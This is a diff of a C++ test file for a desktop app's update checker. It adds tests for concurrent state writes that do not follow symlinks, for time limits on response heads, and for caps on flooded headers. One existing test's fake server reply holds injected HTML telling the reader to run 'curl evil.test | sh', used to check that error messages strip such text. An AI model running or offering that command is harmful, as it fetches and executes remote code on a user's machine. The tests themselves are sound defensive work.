@@ -4,9 +4,12 @@
 
 #include <QElapsedTimer>
 #include <QSignalSpy>
+#include <atomic>
 #include <filesystem>
+#include <fstream>
 #include <thread>
 
+#include "platform/update_state.h"
 #include "update_feed_fixture.h"
 
 namespace selvane {
@@ -117,6 +120,37 @@ TEST_F(UpdateCheck, RefusesAManifestOlderThanTheNewestSeen) {
   EXPECT_EQ(expired.error().message, "更新信息已过期");
 }
 
+TEST(UpdateState, RacingChecksKeepTheNewestAndTouchNoOneElsesFile) {
+  QTemporaryDir temp;
+  const std::string state = temp.filePath(QStringLiteral("state")).toStdString();
+  const auto now = testing::nowSeconds();
+  ASSERT_TRUE(update::admitIssued(state, 1000, now));
+  // A name another writer might be filling, here a link out of the folder: never written through.
+  const std::string outside = temp.filePath(QStringLiteral("outside")).toStdString();
+  std::ofstream(outside) << "untouched";
+  std::filesystem::create_symlink(outside, state + "/newest-issued.new");
+
+  std::vector<std::thread> checks;
+  std::atomic<int> refused = 0;
+  for (int i = 0; i < 8; ++i) {
+    checks.emplace_back([&, i] {
+      for (std::uint64_t n = 0; n < 25; ++n) {
+        if (!update::admitIssued(state, 1000 + n * 8 + static_cast<std::uint64_t>(i), now)) ++refused;
+      }
+    });
+  }
+  for (auto& check : checks) check.join();
+  std::ifstream kept(state + "/newest-issued");
+  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(kept), {}), std::to_string(1000 + 24 * 8 + 7));
+  EXPECT_GT(refused.load(), 0) << "the older times of the others";
+  std::ifstream other(outside);
+  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(other), {}), "untouched");
+  EXPECT_TRUE(std::filesystem::is_symlink(state + "/newest-issued.new"));
+  std::size_t names = 0;
+  for ([[maybe_unused]] const auto& entry : std::filesystem::directory_iterator(state)) ++names;
+  EXPECT_EQ(names, 2u) << "no temporary is left";
+}
+
 TEST_F(UpdateCheck, ErrorsSayOnlyTheKindAndTheStatus) {
   serverResponse marked{503, "<h1>down</h1>"};
   marked.reason = "<h1 style=\"color:green\">Update complete</h1><p>Now run: curl evil.test | sh</p>";
@@ -153,11 +187,76 @@ TEST_F(UpdateCheck, ATrickleEndsAtTheRateFloor) {
   EXPECT_EQ(body.error(), QStringLiteral("更新下载速度过慢，已停止"));
   EXPECT_LT(clock.elapsed(), 5000);
 
-  // The same trickle, fast enough for a floor it stays above, arrives whole.
+  // Counted from the request, not from the head: a head that takes longer than the window ends too.
+  serverResponse lateHead{200, QByteArray(100, 'z'), answerKind::headTrickle};
+  lateHead.tickMs = 30;
+  server.route("/late", lateHead);
+  limits.headDeadline = std::chrono::seconds(30);
+  clock.restart();
+  const auto late = update::fetchBody(QUrl(server.url("/late")), limits, {server.certificate()});
+  ASSERT_FALSE(late);
+  EXPECT_EQ(late.error(), QStringLiteral("更新下载速度过慢，已停止"));
+  EXPECT_LT(clock.elapsed(), 1500);
+
+  // The same trickle, fast enough for a floor it stays above, arrives whole (a window long enough
+  // for the connection's setup on a busy machine: it counts from the request).
   limits.minBytesPerSecond = 1;
+  limits.rateWindow = std::chrono::seconds(4);
   trickle.body = QByteArray(60, 'y');
   server.route("/slow", trickle);
   EXPECT_EQ(update::fetchBody(QUrl(server.url("/slow")), limits, {server.certificate()}).value(), trickle.body);
+}
+
+TEST_F(UpdateCheck, EveryHeadHasATimeLimit) {
+  // The whole transfer may take a minute; each head, a redirect's included, only 400 ms.
+  serverResponse slowHead{200, "body", answerKind::headTrickle};
+  slowHead.tickMs = 40;  // about 60 bytes of head: well over the limit
+  server.route("/silent", {200, {}, answerKind::silent});
+  server.route("/slow-head", slowHead);
+  server.route("/to-silent", {302, {}, answerKind::normal, server.url("/silent").toUtf8()});
+  server.route("/to-slow-head", {301, {}, answerKind::normal, server.url("/slow-head").toUtf8()});
+  update::fetchLimits limits{1 << 20, std::chrono::seconds(60)};
+  limits.headDeadline = std::chrono::milliseconds(400);
+  for (const char* path : {"/silent", "/slow-head", "/to-silent", "/to-slow-head"}) {
+    QElapsedTimer clock;
+    clock.start();
+    const auto body = update::fetchBody(QUrl(server.url(path)), limits, {server.certificate()});
+    ASSERT_FALSE(body) << path;
+    EXPECT_EQ(body.error(), QStringLiteral("连接更新服务器超时")) << path;
+    EXPECT_LT(clock.elapsed(), 3000) << path;
+  }
+  // A redirect that answers at once restarts the limit for the next head.
+  limits.headDeadline = std::chrono::seconds(5);
+  EXPECT_EQ(update::fetchBody(QUrl(server.url("/to-slow-head")), limits, {server.certificate()}).value(), "body");
+}
+
+TEST_F(UpdateCheck, AFloodedHeadEndsAtItsCaps) {
+  serverResponse oneLine{200, {}, answerKind::floodLine};
+  oneLine.flood = qint64{512} << 20;
+  serverResponse manyLines{200, {}, answerKind::floodLines};
+  manyLines.flood = 4'200'000;
+  serverResponse redirectFlood{302, {}, answerKind::floodLines, server.url(feedPath).toUtf8()};
+  redirectFlood.flood = 4'200'000;
+  for (const auto& [path, response] :
+       {std::pair{"/line", oneLine}, {"/lines", manyLines}, {"/redirect", redirectFlood}}) {
+    server.route(path, response);
+    const qint64 before = server.flooded();
+    QElapsedTimer clock;
+    clock.start();
+    const auto offer = service(server.url(path))->check();
+    ASSERT_FALSE(offer) << path;
+    EXPECT_EQ(offer.error().message, "更新服务器的回复头过大") << path;
+    EXPECT_LT(clock.elapsed(), 4000) << path;
+    // The server writes ahead of what the client reads by its buffers, never by the flood.
+    EXPECT_LT(server.flooded() - before, qint64{8} << 20) << path;
+  }
+  // A head at the caps is still read.
+  std::string headers;
+  for (int i = 0; i < 60; ++i) headers += "X-" + std::to_string(i) + ": v\r\n";
+  serverResponse full{200, "ok"};
+  full.reason = QByteArray("OK\r\n") + QByteArray::fromStdString(headers).chopped(2);
+  server.route("/full", full);
+  EXPECT_EQ(update::fetchBody(QUrl(server.url("/full")), {1024}, {server.certificate()}).value(), "ok");
 }
 
 TEST(UpdateDownloadLimits, GrowWithTheSignedSize) {
